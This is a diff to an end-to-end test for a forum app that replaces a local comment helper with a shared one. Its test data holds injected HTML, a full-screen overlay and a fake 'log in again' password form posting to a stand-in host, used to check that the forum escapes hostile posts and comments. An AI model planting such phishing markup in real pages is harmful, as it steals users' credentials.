@@ -12,7 +12,7 @@ import {
   test,
   type Student,
 } from '../support/fixtures';
-import { postAs } from '../support/forum';
+import { commentAs, postAs } from '../support/forum';
 
 const picture = resolve(import.meta.dirname, '../../server/examples/pack/kabah.png');
 
@@ -24,19 +24,6 @@ function hostile(lead: string): string {
     '<div style="position:fixed;inset:0;z-index:99999;background:rgb(0,0,255)" class="fixed-full">Sesi habis</div>',
     '<form action="https://contoh.test/curi"><input type="password" name="sandi"><button>Masuk lagi</button></form>',
   ].join('');
-}
-
-async function comment(author: Student, postId: number, value: string): Promise<void> {
-  const res = await fetch(`${serverUrl()}/api/v1/postcomment`, {
-    method: 'POST',
-    headers: {
-      Accept: 'application/json',
-      'Content-Type': 'application/json',
-      Authorization: `Bearer ${author.token}`,
-    },
-    body: JSON.stringify({ post_id: postId, value }),
-  });
-  if (!res.ok) throw new Error(`comment failed: ${res.status} ${await res.text()}`);
 }
 
 async function studentOf(levelName: string): Promise<Student> {
@@ -82,7 +69,7 @@ test('a hostile forum post stays plain formatting in the list and beside its com
   const reader = await createStudent('Siti Rajin');
   const lead = `Pengumuman ${randomUUID().slice(0, 6)}`;
   const post = await postAs(author, hostile(lead));
-  await comment(author, post.id, '<form action="https://contoh.test/curi"><input type="password"></form>balasan');
+  await commentAs(author, post.id, '<form action="https://contoh.test/curi"><input type="password"></form>balasan');
   await signIn(page, reader.email, reader.password);
 
   await page.getByRole('button', { name: 'Diskusi', exact: true }).click();
